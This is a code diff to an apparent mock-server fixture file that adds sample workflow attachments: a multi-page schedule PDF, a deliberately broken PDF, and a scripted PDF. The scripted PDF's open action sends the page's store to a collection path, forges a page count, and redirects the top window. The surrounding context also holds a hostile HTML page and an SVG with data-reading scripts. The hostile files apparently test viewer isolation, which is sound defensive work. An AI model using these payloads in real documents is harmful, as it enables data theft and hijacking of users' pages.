@@ -3,7 +3,7 @@ import { fail } from '../envelope';
 import { verifiedStaffNumber } from '../identity';
 import { settings } from '../settings';
 import type { MockState } from '../state';
-import { makePdf, makePng, makeText } from './sampleFiles';
+import { makePdf, makePdfPages, makePng, makeScriptedPdf, makeText } from './sampleFiles';
 
 /** A workflow attachment record as the business records list it. */
 export interface AttachmentRecord {
@@ -49,6 +49,27 @@ const hostileDrawing = (origin: string) =>
       `<rect width="120" height="60" fill="#3295F9"/><script>${stealing(origin)}</script></svg>`,
   );
 
+const schedule = makePdfPages([
+  ['ZORV PM - schedule', 'Stage 1: survey'],
+  ['ZORV PM - schedule', 'Stage 2: design'],
+  ['ZORV PM - schedule', 'Stage 3: handover'],
+]);
+// Bytes that begin as a PDF and are none: the viewer fails to read them.
+const broken = Buffer.from('%PDF-1.4\nthis file was cut off in transfer\n', 'latin1');
+
+/**
+ * A PDF whose open action, where a reader runs it, sends the page's store to `COLLECT_PATH`,
+ * tells the client's page a forged page count and takes the client's page elsewhere.
+ */
+const hostilePdf = (origin: string) =>
+  makeScriptedPdf(
+    [['ZORV PM - signed form', 'Nothing to see here'], ['Page two']],
+    `${stealing(origin)}; parent.postMessage({ type: 'pages', count: 99 }, '*'); ` +
+      `top.location = ${JSON.stringify(origin + COLLECT_PATH)}; ` +
+      `app.launchURL(${JSON.stringify(origin + COLLECT_PATH)}); ` +
+      `this.submitForm(${JSON.stringify(origin + COLLECT_PATH)});`,
+  );
+
 /** Files of the download service, by path (decoded). */
 const DOWNLOADS: Record<string, StoredFile> = {
   '/appdownload/2024/05/项目暂停说明.pdf': { type: PDF, content: pause },
@@ -57,6 +78,9 @@ const DOWNLOADS: Record<string, StoredFile> = {
   '/appdownload/2024/05/报价#2?终版 100%.pdf': { type: PDF, content: quote },
   '/appdownload/2024/06/周报.html': { type: 'text/html; charset=utf-8', content: hostilePage },
   '/appdownload/2024/06/示意图.svg': { type: 'image/svg+xml', content: hostileDrawing },
+  '/appdownload/2024/07/进度计划.pdf': { type: PDF, content: schedule },
+  '/appdownload/2024/07/签字表单.pdf': { type: PDF, content: hostilePdf },
+  '/appdownload/2024/07/损坏的扫描件.pdf': { type: PDF, content: broken },
   '/group1/M00/00/01/合同扫描件.pdf': { type: PDF, content: contract },
   '/group1/M00/00/02/总图.png': { type: PNG, content: drawing },
 };
@@ -64,7 +88,8 @@ const DOWNLOADS: Record<string, StoredFile> = {
 /**
  * Attachments for the business records of the workflow screens: the download-service form, the
  * file-server form, a file-server path that names the LAN file server, a name with "#", "?" and
- * "%", and two hostile files (a page and a drawing whose scripts read the store).
+ * "%", two hostile files (a page and a drawing whose scripts read the store), a PDF of three
+ * pages, a PDF whose scripts would read the store and a PDF that cannot be read.
  */
 export const WORKFLOW_ATTACHMENTS: AttachmentRecord[] = [
   { fileName: '项目暂停说明.pdf', fileUrl: '2024/05/项目暂停说明.pdf', url: '' },
@@ -75,6 +100,9 @@ export const WORKFLOW_ATTACHMENTS: AttachmentRecord[] = [
   { fileName: '报价#2?终版 100%.pdf', fileUrl: '2024/05/报价#2?终版 100%.pdf', url: '' },
   { fileName: '周报.html', fileUrl: '2024/06/周报.html', url: '' },
   { fileName: '示意图.svg', fileUrl: '2024/06/示意图.svg', url: '' },
+  { fileName: '进度计划.pdf', fileUrl: '2024/07/进度计划.pdf', url: '' },
+  { fileName: '签字表单.pdf', fileUrl: '2024/07/签字表单.pdf', url: '' },
+  { fileName: '损坏的扫描件.pdf', fileUrl: '2024/07/损坏的扫描件.pdf', url: '' },
 ];
 
 /** ZenTao's files, by id. */
